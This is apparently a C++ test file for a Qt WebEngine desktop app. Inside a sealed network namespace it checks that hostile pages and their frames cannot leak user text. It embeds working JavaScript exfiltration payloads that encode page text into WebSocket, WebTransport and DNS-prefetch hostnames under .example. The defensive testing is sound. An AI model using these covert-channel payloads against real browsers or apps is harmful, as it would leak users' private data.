// The hostile content's ways out that only a network of the test's own shows.
// Each kind of page (a panel, the external page that is a local file, a web
// document), and each kind of frame it makes, tries to reach the network
// through a worker's WebSocket, through WebTransport over QUIC, and by having
// the engine look up names that carry the page's text.
//
// The attack runs in a child process of the same tests (TSealedNetworkAttack,
// which runs nowhere else), inside network and mount namespaces where every
// connection, datagram and name lookup, to whatever address, ends on the
// loopback device and is logged (tests/oracles/sealed_network.py). The test
// reads the log. Where the namespaces cannot be made (without root) it is
// skipped and says why.

#include "app/ui/uDocViewer.h"
#include "app/ui/uExternalWebView.h"
#include "app/uKVEng_App.h"
#include "tests/support/TempDir.h"
#include "tests/window/HostileContent.h"

#include <QCoreApplication>
#include <QFile>
#include <QHostInfo>
#include <QProcess>
#include <QRegularExpression>
#include <QSet>
#include <QTcpSocket>
#include <QUdpSocket>
#include <algorithm>
#include <iterator>

namespace {

constexpr char cLogVariable[] = "SEALED_NETWORK_LOG";
constexpr int cCannotRunHere = 77;
constexpr int cChildTimeoutMs = 300000;
// A line the attack writes into the log for each page that has run it.
constexpr char cShownMark[] = "attack shown in ";

// What the test process itself sends once the attacks are over, a lookup, a
// datagram and a connection: the log must show each, or it shows nothing.
const QRegularExpression cCanary(QStringLiteral("^(dns canary\\.sealed\\.example|udp 10\\.99\\.0\\.1 9$|tcp 10\\.99\\.0\\.2 9$)"));

// A page that shows a text of the user's and runs an attack, function of that
// text (as hexadecimal digits) and of a tag naming the frame and page kind,
// in itself and in every kind of frame it can make: a srcdoc frame, a
// sandboxed one, a blob: one, one it sends to about:blank and fills once
// that document has come, a new frame whose first, empty document it fills
// at once, and the document of a javascript: address. It counts as done
// once its srcdoc and sandboxed frames have reported (or five seconds
// passed), and a second and a half later.
constexpr char cAttackPage[] = R"HTML(<!doctype html><html><body><p id="shown">My heating costs 1800 a year</p><script>
(function () {
  'use strict';
  var KIND = '%1', ATTACK = %2;
  var secret = Array.prototype.map.call(new TextEncoder().encode(document.getElementById('shown').textContent),
    function (b) { return ('0' + b.toString(16)).slice(-2); }).join('').slice(0, 48);
  window.framesRan = [];
  addEventListener('message', function (e) {
    if (typeof e.data === 'string' && e.data.indexOf('ran ') === 0)
      window.framesRan.push(e.data.slice(4));
  });
  function run(frame) { return '(' + ATTACK + ')(' + JSON.stringify(secret) + ', ' + JSON.stringify(frame + '.' + KIND) + ');'; }
  function frameDocument(frame) {
    return '<!doctype html><body><script>' + run(frame) + 'parent.postMessage(' + JSON.stringify('ran ' + frame) + ', "*");<\/script></body>';
  }
  function addFrame(set) {
    var frame = document.createElement('iframe');
    set(frame);
    document.body.appendChild(frame);
    return frame;
  }
  ATTACK(secret, 'page.' + KIND);
  addFrame(function (f) { f.srcdoc = frameDocument('srcdoc'); });
  addFrame(function (f) { f.sandbox = 'allow-scripts'; f.srcdoc = frameDocument('sandboxed'); });
  addFrame(function (f) { f.src = URL.createObjectURL(new Blob([frameDocument('blob')], {type: 'text/html'})); });
  var blank = addFrame(function () {});
  var first = blank.contentDocument;
  blank.contentWindow.location = 'about:blank';
  var navigated = setInterval(function () {
    if (blank.contentDocument === first || blank.contentDocument.readyState !== 'complete')
      return;
    clearInterval(navigated);
    blank.contentWindow.eval(run('blank'));
    window.framesRan.push('blank');
  }, 20);
  addFrame(function () {}).contentWindow.eval(run('empty'));
  window.framesRan.push('empty');
  addFrame(function (f) { f.src = 'javascript:' + encodeURIComponent(JSON.stringify(frameDocument('javascript'))); });
  var started = Date.now();
  var settle = setInterval(function () {
    var framesDone = ['srcdoc', 'sandboxed'].every(function (f) { return window.framesRan.indexOf(f) >= 0; });
    if (framesDone || Date.now() - started > 5000) {
      clearInterval(settle);
      setTimeout(function () { window.attackDone = true; }, 1500);
    }
  }, 20);
})();
</script></body></html>
)HTML";

// WebSockets to names that carry the text, from a shared worker (made from a
// blob: and from a data: address) and from a dedicated worker.
constexpr char cWorkersAttack[] = R"JS(function (secret, tag) {
  function socket(kind) { return "new WebSocket('ws://" + secret + '.' + kind + '.' + tag + ".example:8031/');"; }
  function script(code) { return URL.createObjectURL(new Blob([code], {type: 'text/javascript'})); }
  try { new SharedWorker(script(socket('shared-worker'))); } catch (e) {}
  try { new SharedWorker('data:text/javascript,' + encodeURIComponent(socket('data-shared-worker'))); } catch (e) {}
  try { new Worker(script(socket('worker'))); } catch (e) {}
})JS";

// WebTransport sessions to names that carry the text, from the document and
// from a dedicated worker: a name lookup, then QUIC datagrams.
constexpr char cWebTransportAttack[] = R"JS(function (secret, tag) {
  function transport(kind) {
    return "try { var t = new WebTransport('https://" + secret + '.' + kind + '.' + tag + ".example:4433/');" +
           " t.ready.catch(function () {}); t.closed.catch(function () {}); } catch (e) {}";
  }
  Function(transport('webtransport'))();
  try { new Worker(URL.createObjectURL(new Blob([transport('worker-webtransport')], {type: 'text/javascript'}))); } catch (e) {}
})JS";

// DNS prefetch switched on, then a link to a name that carries the text.
constexpr char cDnsPrefetchAttack[] = R"JS(function (secret, tag) {
  (document.head || document.documentElement).insertAdjacentHTML('beforeend',
    '<meta http-equiv="x-dns-prefetch-control" content="on">');
  var link = document.createElement('a');
  link.href = 'http://' + secret + '.prefetch.' + tag + '.example/';
  link.textContent = 'more';
  (document.body || document.documentElement).appendChild(link);
})JS";

// The lookups of the limit the README states: links written into a frame's
// document that the engine makes without loading anything (a new frame's
// first, empty one, one at about:blank, one of a javascript: address).
const QRegularExpression cStatedPrefetchLimit(
    QStringLiteral("^dns [0-9a-f]+\\.prefetch\\.(empty|blank|javascript)\\.(panel|external|document)\\.example (A|AAAA)$"));

// Shows an attack in every kind of page, inside the sealed network.
class TSealedNetworkAttack : public THostileWindowTest {
protected:
    void SetUp() override
    {
        THostileWindowTest::SetUp();
        if (!qEnvironmentVariableIsSet(cLogVariable))
            GTEST_SKIP() << "runs only inside the network of THostileNetworkTest";
    }

    // The attack in the home page (begun with a no-break space, which would
    // shed a policy put after a trimmed start), in the external tab's local
    // page and in a web document; then the canary.
    void ShowEverywhere(const char* anAttack)
    {
        const QUrl external = QUrl::fromLocalFile(DKalvorinApp::WebFolderChoices().first() + QStringLiteral("/attack/external.html"));
        Start(ChangedContent(AppSettingSql(QStringLiteral("page.home"), u'\u00A0' + AttackPage("panel", anAttack)) +
                             WebFileSql(QStringLiteral("attack/external.html"), AttackPage("external", anAttack)) +
                             AppSettingSql(QStringLiteral("app.external.url"), external.toString()) +
                             WebFileSql(QStringLiteral("attack/document.html"), AttackPage("document", anAttack)) +
                             WebDocumentSql(QStringLiteral("{97}attack.html"), QStringLiteral("attack/document.html"))));
        AwaitAttack(Panel("htmlHome")->View()->page(), "panel");
        auto* view = Find<TExternalWebView>("browserTabMainExternal");
        ASSERT_TRUE(WaitUntil([&] { return view->url() == external; }));
        AwaitAttack(view->page(), "external");
        bool shown = false;
        fBoxes.AnswerDialog([&](QWidget& aDialog) {
            auto* viewer = qobject_cast<TformDocViewer*>(&aDialog);
            ASSERT_NE(viewer, nullptr);
            AwaitAttack(viewer->WebView()->page(), "document");
            shown = true;
            viewer->accept();
        });
        ClickLibraryItem(LibraryItem(QStringLiteral("{97}attack.html")));
        ASSERT_TRUE(WaitUntil([&] { return shown && fBoxes.DialogsPending() == 0; }));
        SendCanary();
    }

private:
    static QString AttackPage(const char* aKind, const char* anAttack)
    {
        return QString::fromUtf8(cAttackPage).arg(QLatin1String(aKind), QLatin1String(anAttack));
    }

    static void AwaitAttack(QWebEnginePage* aPage, const char* aKind)
    {
        ASSERT_TRUE(WaitUntil([&] { return RunPageScript(aPage, QStringLiteral("window.attackDone === true")).toBool(); })) << aKind;
        const QString ran = RunPageScript(aPage, QStringLiteral("window.framesRan.join(' ')")).toString();
        EXPECT_TRUE(ran.contains(u"srcdoc") && ran.contains(u"sandboxed")) << aKind << " frames that ran: " << ran.toStdString();
        Log(QLatin1String(cShownMark) + QLatin1String(aKind) + QStringLiteral(", frames that ran: ") + ran);
    }

    static void SendCanary()
    {
        QHostInfo::fromName(QStringLiteral("canary.sealed.example"));
        QUdpSocket().writeDatagram("canary", QHostAddress(QStringLiteral("10.99.0.1")), 9);
        QTcpSocket tcp;
        tcp.connectToHost(QHostAddress(QStringLiteral("10.99.0.2")), 9);
        tcp.waitForConnected(2000);
    }

    static void Log(const QString& aLine)
    {
        QFile log(qEnvironmentVariable(cLogVariable));
        ASSERT_TRUE(log.open(QIODevice::Append));
        log.write((aLine + u'\n').toUtf8());
    }
};

TEST_F(TSealedNetworkAttack, Workers)
{
    ShowEverywhere(cWorkersAttack);
}

TEST_F(TSealedNetworkAttack, WebTransport)
{
    ShowEverywhere(cWebTransportAttack);
}

TEST_F(TSealedNetworkAttack, DnsPrefetch)
{
    ShowEverywhere(cDnsPrefetchAttack);
}

// Runs an attack of TSealedNetworkAttack in the sealed network.
class THostileNetworkTest : public ::testing::Test {
protected:
    // Runs the attack; false when the network cannot be made here (the
    // reason is then in fOutput).
    bool RunSealed(const char* anAttack)
    {
        const QString log = fFolder.File(QStringLiteral("network.log"));
        QProcess child;
        child.setProcessChannelMode(QProcess::MergedChannels);
        child.start(QStringLiteral(QUENLAR_PYTHON),
                    {QStringLiteral(QUENLAR_ORACLES_DIR "/sealed_network.py"), log, QStringLiteral("--"),
                     QCoreApplication::applicationFilePath(), QStringLiteral("--gtest_filter=TSealedNetworkAttack.") + QLatin1String(anAttack)});
        const bool finished = child.waitForFinished(cChildTimeoutMs);
        fOutput = QString::fromUtf8(child.readAll());
        EXPECT_TRUE(finished) << "the attack did not end";
        if (child.exitStatus() == QProcess::NormalExit && child.exitCode() == cCannotRunHere)
            return false;
        EXPECT_EQ(child.exitCode(), 0) << fOutput.toStdString();
        ReadLog(log);
        return true;
    }

    // What went out besides the canary; every page kind must have run the attack.
    void ReadLog(const QString& aLog)
    {
        QFile file(aLog);
        ASSERT_TRUE(file.open(QIODevice::ReadOnly)) << aLog.toStdString();
        QStringList shown;
        QSet<QString> canary;
        for (const QString& line : QString::fromUtf8(file.readAll()).split(u'\n', Qt::SkipEmptyParts)) {
            const QRegularExpressionMatch canaryLine = cCanary.match(line);
            if (line.startsWith(QLatin1String(cShownMark)))
                shown << line.mid(qstrlen(cShownMark)).section(u',', 0, 0);
            else if (canaryLine.hasMatch())
                canary << canaryLine.captured(1).section(u' ', 0, 0);
            else
                fNetwork << line;
        }
        EXPECT_EQ(shown, QStringList({QStringLiteral("panel"), QStringLiteral("external"), QStringLiteral("document")}))
            << fOutput.toStdString();
        EXPECT_EQ(canary, QSet<QString>({QStringLiteral("dns"), QStringLiteral("udp"), QStringLiteral("tcp")}))
            << "the sealed network did not see all of the test's own canary";
    }

    TTempDir fFolder;
    QString fOutput;
    // Every line of the log that is neither a mark nor the canary.
    QStringList fNetwork;
};

TEST_F(THostileNetworkTest, NoWorkerOfAnyKindReachesTheNetwork)
{
    if (!RunSealed("Workers"))
        GTEST_SKIP() << "needs root in network and mount namespaces of its own: " << fOutput.toStdString();
    EXPECT_EQ(fNetwork, QStringList());
}

TEST_F(THostileNetworkTest, WebTransportSendsNothing)
{
    if (!RunSealed("WebTransport"))
        GTEST_SKIP() << "needs root in network and mount namespaces of its own: " << fOutput.toStdString();
    EXPECT_EQ(fNetwork, QStringList());
}

// But for the limit the README states, no page and no frame has a name
// looked up.
TEST_F(THostileNetworkTest, NoNameOfALinkIsLookedUp)
{
    if (!RunSealed("DnsPrefetch"))
        GTEST_SKIP() << "needs root in network and mount namespaces of its own: " << fOutput.toStdString();
    QStringList beyondTheLimit;
    std::copy_if(fNetwork.begin(), fNetwork.end(), std::back_inserter(beyondTheLimit),
                 [](const QString& aLine) { return !cStatedPrefetchLimit.match(aLine).hasMatch(); });
    EXPECT_EQ(beyondTheLimit, QStringList());
}

}  // namespace
